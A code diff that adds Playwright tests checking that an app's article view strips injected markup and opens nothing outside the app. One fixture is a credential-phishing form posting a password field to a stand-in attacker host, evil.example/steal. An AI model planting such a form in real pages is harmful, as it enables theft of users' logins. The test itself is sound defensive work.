@@ -282,6 +282,31 @@ test.describe('body links', () => {
   });
 });
 
+test.describe('site markup in the body', () => {
+  const HOSTILE: [string, string][] = [
+    [
+      'a call link marked as already opening outside',
+      '<a id="x" href="tel:+5511999999999" data-link="external">ligue</a>',
+    ],
+    [
+      'a form posting elsewhere',
+      '<form id="x" action="https://evil.example/steal" method="post"><input name="senha"><button id="send">Entrar</button></form><a id="x" href="#">x</a>',
+    ],
+  ];
+  for (const [name, markup] of HOSTILE) {
+    test(`${name} opens nothing outside the app`, async ({ page, site, device }) => {
+      await openArticle(page, site, device, { changes: { Body: markup }, config: { confirmAnswers: [2] } });
+      await expect(page.locator('.article-body form, .article-body input, .article-body button')).toHaveCount(
+        0,
+      );
+      await page.locator('.article-body #x').first().click();
+      await page.waitForTimeout(200);
+      expect(await device.calls('openExternal')).toEqual([]);
+      await expect(page).toHaveURL(/content\.html/);
+    });
+  }
+});
+
 test.describe('font size', () => {
   test('three "A+" give 13 px here and on the next article', async ({ page, site, device }) => {
     await openArticle(page, site, device);
